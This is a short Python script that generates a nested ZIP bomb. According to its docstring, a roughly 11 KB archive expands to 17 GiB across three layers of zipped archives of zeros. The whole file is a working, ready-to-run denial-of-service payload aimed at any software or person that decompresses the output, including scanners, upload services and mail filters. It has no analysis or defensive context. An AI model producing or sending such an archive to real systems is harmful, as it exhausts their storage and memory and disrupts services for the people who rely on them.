"""A ZIP bomb of 11 KB that expands to 17 GiB three archives deep: 16 archives of 16 archives of 4
members of 17 MiB of zeros, made in memory.
    python3 make_bomb.py OUT_ZIP
"""
import io
import sys
import zipfile


def zip_of(members):
    held = io.BytesIO()
    with zipfile.ZipFile(held, 'w', zipfile.ZIP_DEFLATED, compresslevel=9) as archive:
        for name, data in members:
            archive.writestr(name, data)
    return held.getvalue()


inner = zip_of([("Z%d.TXT" % k, bytes(17 << 20)) for k in range(4)])
middle = zip_of([("L%d.zip" % k, inner) for k in range(16)])
with open(sys.argv[1], 'wb') as out:
    out.write(zip_of([("M%d.zip" % k, middle) for k in range(16)]))
